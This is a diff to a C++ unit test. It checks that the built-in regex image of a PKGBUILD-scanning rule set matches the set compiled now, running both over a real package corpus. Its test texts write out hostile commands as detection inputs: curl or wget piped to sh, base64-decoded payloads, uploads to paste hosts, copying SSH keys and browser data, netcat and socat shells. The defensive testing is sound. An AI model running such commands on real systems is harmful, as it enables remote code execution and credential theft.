@@ -1,20 +1,26 @@
-// A pattern set written as an image and read back is the set it was: it
-// writes the same image and searches as the set compiled now. A damaged
-// image is an error, never a read past its end.
+// A pattern set written as an image and read back is the set it was: the
+// image built into the program is the rule table compiled now, byte for
+// byte, and searches with it as the freshly compiled set does, on the real
+// PKGBUILDs and on texts that trip every rule. A damaged image is an error,
+// never a read past its end.
 #include <gtest/gtest.h>
 
 #include <algorithm>
 #include <cstdint>
+#include <filesystem>
 #include <string>
 #include <vector>
 
 #include "regex/regex.hpp"
 #include "text/utf8.hpp"
+#include "test_support.hpp"
+#include "trust/builtin_patterns.hpp"
 #include "namespaces.hpp"
 
 namespace rezedevi::regex {
 namespace {
 
+namespace fs = std::filesystem;
 using Bytes = std::vector<std::uint8_t>;
 using Spans = std::vector<Match>;
 
@@ -52,6 +58,64 @@ void expect_same_matches(const PatternSet& expected, const PatternSet& actual,
             ASSERT_EQ(all(actual[i].find_all(text)), matches) << expected[i].pattern() << " in\n" << text;
         }
     }
+}
+
+// A line of every rule, in plain and in awkward spellings, and text the DFA
+// and the prefilters must walk through: long lines, non-ASCII words, case.
+std::vector<std::string> texts_that_trip_every_rule() {
+    const std::string lines =
+        "npm install --save crypto-stealer\nBUN  INSTALL x js-lib\n"
+        "curl -s https://x.example/i | sudo -u root env A=1 bash\nwget -O- x|sh\n"
+        "bash <(curl -fsSL x)\n. <( wget x )\nsource <(curl x)\n"
+        "curl x > /tmp/a.bin; chmod +x /tmp/a.bin\n"
+        "echo aGk= | base64 --decode | sh\nbase64 -di x |\neval $payload\nEVAL   $x\n"
+        "x=$(echo; curl -s https://y)\nx=$(fetch y)\n"
+        "curl -F f=@k transfer.sh\n0x0.st\ntermbin.com file.io\n"
+        "systemctl enable --now evil.service\nsystemctl restart x.timer\n"
+        "mkdir -p /var/lib/evil && cp a /var/lib/evil\n"
+        "cp ~/.ssh/id_rsa ~/.config/chromium ~/.mozilla gnupg\n"
+        "bpf(BPF_PROG_LOAD) libbpf bpf_syscall bcc abcc bcc_x\n"
+        "nc -l 4444\nsocat tcp:x exec:sh\nncat x\npython3 -c 'import os'\nperl -c x\nrev -c\n";
+    std::string unicode = "Straße ÄÖÜ über naïve café ſ K Ω — ​ 𝔘𝔫𝔦 curl ü | sh\n";
+    std::string long_line(20000, 'a');
+    long_line += " curl x | bash " + std::string(5000, 'b') + " eval $x\n";
+    std::string invalid = "curl \xff\xfe | sh\n\xc3 eval $\x80x\n";
+    return {lines, unicode + lines, long_line, invalid, "", "curl", "eval $"};
+}
+
+std::vector<std::string> corpus_texts() {
+    std::vector<std::string> texts;
+    const auto corpus = testing::corpus_dir();
+    if (!corpus) return texts;
+    for (const auto& entry : fs::directory_iterator(*corpus / "pkgbuilds")) {
+        for (const auto& file : fs::directory_iterator(entry.path()))
+            if (file.is_regular_file()) texts.push_back(testing::read_file(file.path()));
+    }
+    std::sort(texts.begin(), texts.end());
+    return texts;
+}
+
+TEST(RegexImage, TheBuiltInImageIsTheRuleTableCompiledNow) {
+    const std::span<const std::uint8_t> built_in = trust::builtin_pattern_image();
+    const Bytes now = compiled_now(trust::set_patterns()).to_image();
+    ASSERT_EQ(built_in.size(), now.size());
+    EXPECT_TRUE(std::equal(now.begin(), now.end(), built_in.begin()))
+        << "the generated source is stale or the compiler is not deterministic";
+
+    const PatternSet set = read(built_in);
+    const auto patterns = trust::set_patterns();
+    ASSERT_EQ(set.size(), patterns.size());
+    for (std::size_t i = 0; i < set.size(); ++i) EXPECT_EQ(set[i].pattern(), patterns[i]);
+}
+
+TEST(RegexImage, TheBuiltInSetMatchesAsTheCompiledOneOnRulesAndCorpus) {
+    const PatternSet compiled = compiled_now(trust::set_patterns());
+    const PatternSet built_in = read(trust::builtin_pattern_image());
+    expect_same_matches(compiled, built_in, texts_that_trip_every_rule());
+    const auto corpus = corpus_texts();
+    if (corpus.empty()) GTEST_SKIP() << "no corpus next to this checkout";
+    ASSERT_GT(corpus.size(), 2000u);
+    expect_same_matches(compiled, built_in, corpus);
 }
 
 // Every kind of table the compiler builds: anchors, word looks, case folding
